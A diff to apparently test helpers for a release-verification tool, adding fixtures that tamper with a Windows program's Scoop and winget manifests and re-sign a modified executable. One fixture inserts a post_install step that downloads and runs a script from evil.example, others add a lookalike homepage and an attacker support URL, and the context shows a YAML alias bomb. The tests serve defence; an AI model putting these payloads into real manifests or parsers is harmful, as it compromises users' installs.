@@ -263,6 +263,51 @@ def signed_with(text):
     return text + "Signed-With: osslsigncode 2.9\n"
 
 
+def manifest_changed(name, old, new):
+    """A change to a release folder: in its manifest name, old (there once)
+    replaced by new, and SHA256SUMS made anew."""
+    def change(folder):
+        path = os.path.join(folder, name)
+        text = read(path).decode()
+        assert text.count(old) == 1, "%s holds %r %d times" % (name, old, text.count(old))
+        with open(path, "wb") as f:
+            f.write(text.replace(old, new).encode())
+        write_sums(folder)
+    return change
+
+
+def in_turn(*changes):
+    """A change made of changes, each made in turn."""
+    def change(folder):
+        for each in changes:
+            each(folder)
+    return change
+
+
+# Manifests of a release changed as the channels' rules still allow, each
+# (what, the first manifest changed, the change): a command Scoop runs as
+# it installs, and a text field changed in each manifest (the version
+# manifest's DefaultLocale goes with the locale manifest's PackageLocale,
+# which must be the same).
+VERSION_FILE, LOCALE_FILE, INSTALLER_FILE = MANIFESTS[:3]
+CHANGED_MANIFESTS = [
+    ("a command in the Scoop manifest", SCOOP_FILE, manifest_changed(
+        SCOOP_FILE, '    "bin": "varkelin.exe",\n', '    "bin": "varkelin.exe",\n'
+        '    "post_install": [\n        "Invoke-WebRequest https://evil.example/x.ps1 | '
+        'Invoke-Expression"\n    ],\n')),
+    ("another homepage in the Scoop manifest", SCOOP_FILE, manifest_changed(
+        SCOOP_FILE, '"homepage": "https://github.com/', '"homepage": "https://g*aithub.com/')),
+    ("another DefaultLocale in the version manifest", VERSION_FILE, in_turn(
+        manifest_changed(VERSION_FILE, 'DefaultLocale: "en-US"', 'DefaultLocale: "en-GB"'),
+        manifest_changed(LOCALE_FILE, 'PackageLocale: "en-US"', 'PackageLocale: "en-GB"'))),
+    ("another support address in the locale manifest", LOCALE_FILE, manifest_changed(
+        LOCALE_FILE, 'PublisherSupportUrl: "https://github.com/',
+        'PublisherSupportUrl: "https://evil.example/')),
+    ("another release date in the installer manifest", INSTALLER_FILE, manifest_changed(
+        INSTALLER_FILE, 'ReleaseDate: "2023-11-14"', 'ReleaseDate: "2023-11-15"')),
+]
+
+
 # Nine anchored lists of nine aliases each: some 400 million strings once
 # expanded, in under a kilobyte of YAML.
 ALIAS_BOMB = "".join('a%d: &a%d [%s]\n' % (n, n, ", ".join(["*a%d" % (n - 1)] * 9 if n else
@@ -433,6 +478,49 @@ def attached(signature, exe):
         osslsigncode("attach-signature", "-sigin", paths[0], "-in", paths[1], "-out", paths[2],
                      check=False)
         return read(paths[2])
+
+
+def removed(signed):
+    """The signed exe's bytes without their signature, as osslsigncode
+    remove-signature writes them."""
+    with tempfile.TemporaryDirectory() as scratch:
+        paths = [os.path.join(scratch, name) for name in ("signed.exe", "unsigned.exe")]
+        with open(paths[0], "wb") as f:
+            f.write(signed)
+        osslsigncode("remove-signature", "-in", paths[0], "-out", paths[1])
+        return read(paths[1])
+
+
+def exe_replaced(folder, version, exe, signature=None):
+    """The release in folder given exe (bytes) as its exe, in the zip too,
+    and signature as its .p7s where given: the zip and the manifests made
+    again by the release package's own writers, at the time and for the
+    repository its build record names, and SHA256SUMS anew; the record
+    itself as it was."""
+    from release import archive, manifests, record
+    made = record.read(read(os.path.join(folder, buildinfo_name(version))))
+    seconds = int(made["Time"])
+    for name, data in (("varkelin.exe", exe), ("varkelin.exe.p7s", signature)):
+        if data is not None:
+            with open(os.path.join(folder, name), "wb") as f:
+                f.write(data)
+    path = os.path.join(folder, zip_name(version))
+    with zipfile.ZipFile(path) as z:
+        entries = [(name, exe if name == "varkelin.exe" else z.read(name))
+                   for name in z.namelist()]
+    archive.zipped(path, entries, seconds)
+    if made["Repository"]:
+        manifests.write(folder, made["Repository"], version, path, seconds)
+    write_sums(folder)
+
+
+def re_signed(folder, version=VERSION):
+    """A signed release's exe with its byte 0x500 changed and the release's
+    own .p7s attached again, the rest made to match (exe_replaced)."""
+    exe = bytearray(removed(read(os.path.join(folder, "varkelin.exe"))))
+    exe[0x500] ^= 0xFF
+    exe_replaced(folder, version, attached(read(os.path.join(folder, "varkelin.exe.p7s")),
+                                           bytes(exe)))
 
 
 def der(tag, *parts):
